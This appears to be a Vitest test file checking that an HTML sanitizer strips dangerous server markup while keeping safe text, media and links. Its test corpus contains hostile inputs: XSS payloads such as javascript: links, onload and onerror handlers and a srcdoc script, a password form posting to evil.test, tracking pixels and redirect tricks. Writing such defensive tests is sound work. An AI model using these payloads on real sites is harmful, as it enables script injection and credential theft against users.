import { describe, expect, it } from 'vitest';
import { settings } from '@config/settings';
import { sanitizeServerHtml } from './server_html';

function render(html: string): HTMLElement {
  const host = document.createElement('div');
  host.innerHTML = sanitizeServerHtml(html);
  return host;
}

const origin = settings.backendOrigin;

/** Every URL the rendered markup would load inside the app (links open outside, see below). */
function urlsIn(host: HTMLElement): string[] {
  const urls: string[] = [];
  for (const element of host.querySelectorAll('*')) {
    if (element.tagName === 'A') {
      expect(element.getAttribute('target')).toBe('_blank');
      expect(element.getAttribute('rel')).toContain('noopener');
      const href = element.getAttribute('href');
      if (href !== null) expect(new URL(href).protocol).toMatch(/^https?:$/);
      continue;
    }
    for (const attribute of element.attributes) {
      if (/^(src|href|poster|data|action|formaction|xlink:href|srcset|background)$/i.test(attribute.name)) {
        urls.push(attribute.value);
      }
      if (attribute.name === 'style' && /url\(/i.test(attribute.value)) urls.push(attribute.value);
    }
  }
  return urls;
}

describe('sanitizeServerHtml', () => {
  const corpus: [string, string][] = [
    [
      'a fake sign-in form',
      '<form action="https://evil.test/steal"><input name="pw" type="password"><button>로그인</button></form>',
    ],
    [
      'a style element restyling the app',
      '<style>button { display: none !important } body { background: red }</style><p>안녕</p>',
    ],
    ['a fixed overlay', '<div style="position:fixed;inset:0;z-index:9999;background:#fff">덮개</div>'],
    ['a foreign tracking pixel', '<img src="https://evil.test/pixel.gif" width="1" height="1">'],
    ['a foreign link', '<a href="https://evil.test/" target="_self">여기</a>'],
    ['a script link', '<a href="javascript:alert(1)">눌러</a>'],
    ['a data link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">눌러</a>'],
    ['a srcdoc frame', '<iframe srcdoc="<script>parent.alert(1)</script>"></iframe>'],
    ['a framed page', '<iframe src="https://evil.test/"></iframe><frame src="https://evil.test/">'],
    [
      'an object and an embed',
      '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x.swf">',
    ],
    [
      'an SVG with handlers',
      '<svg onload="alert(1)"><a xlink:href="javascript:alert(1)"><text>x</text></a><image href="https://evil.test/a.png"/></svg>',
    ],
    ['an image handler', '<img src="/media/a.png" onerror="alert(1)">'],
    ['a script', '<script>alert(1)</script><p>본문</p>'],
    ['a background url', '<p style="background-image:url(https://evil.test/a.png)">배경</p>'],
    ['a srcset', '<img src="/media/a.png" srcset="https://evil.test/a.png 2x">'],
    [
      'a base and meta refresh',
      '<base href="https://evil.test/"><meta http-equiv="refresh" content="0;url=https://evil.test/">',
    ],
    ['a protocol-relative picture', '<img src="//evil.test/a.png">'],
    ['a picture hidden behind a user name', `<img src="${origin}@evil.test/a.png">`],
    ['app classes', '<div class="MuiBackdrop-root">x</div>'],
  ];

  it.each(corpus)('%s renders no control, no style and nothing from elsewhere', (_, html) => {
    const host = render(html);
    expect(
      host.querySelectorAll(
        'form, input, button, textarea, select, style, link, meta, base, iframe, frame, object, embed, svg, script',
      ),
    ).toHaveLength(0);
    for (const element of host.querySelectorAll('*')) {
      for (const attribute of element.attributes) expect(attribute.name).not.toMatch(/^on/i);
      expect(element.getAttribute('class')).toBeNull();
      const style = element.getAttribute('style') ?? '';
      expect(style).not.toMatch(/position|inset|z-index|transform|url\(/i);
    }
    for (const url of urlsIn(host)) {
      expect(new URL(url).origin, url).toBe(new URL(origin).origin);
    }
  });

  it('keeps ordinary text, lists, emphasis and harmless styles', () => {
    const host = render(
      '<p style="color: rgb(255, 0, 0); position: absolute">안녕하세요</p><ul><li><b>표준어</b></li></ul>',
    );
    expect(host.textContent).toBe('안녕하세요표준어');
    expect(host.querySelector('p')?.getAttribute('style')).toBe('color: rgb(255, 0, 0);');
    expect(host.querySelector('li b')).not.toBeNull();
  });

  it('resolves relative media on the back end and keeps the content host', () => {
    const host = render(
      `<img src="/media/a.png"><audio src="${settings.contentHost}/word/a.mp3"></audio><video src="media/v.mp4" poster="/media/p.png"></video>`,
    );
    expect(host.querySelector('img')?.getAttribute('src')).toBe(`${origin}/media/a.png`);
    expect(host.querySelector('audio')?.getAttribute('src')).toBe(`${settings.contentHost}/word/a.mp3`);
    expect(host.querySelector('video')?.hasAttribute('src')).toBe(false);
    expect(host.querySelector('video')?.getAttribute('poster')).toBe(`${origin}/media/p.png`);
  });

  it('makes every link open outside the app without a handle on it', () => {
    const host = render('<a href="https://example.org/more">더 보기</a><a href="/notice/1/">공지</a>');
    const links = [...host.querySelectorAll('a')];
    expect(links.map((a) => a.getAttribute('href'))).toEqual([
      'https://example.org/more',
      `${origin}/notice/1/`,
    ]);
    for (const link of links) {
      expect(link.getAttribute('target')).toBe('_blank');
      expect(link.getAttribute('rel')).toBe('noopener noreferrer');
    }
  });

  it('leaves script and data links without a target', () => {
    const host = render('<a href="javascript:alert(1)">a</a><a href="data:text/html,x">b</a>');
    for (const link of host.querySelectorAll('a')) expect(link.hasAttribute('href')).toBe(false);
  });
});
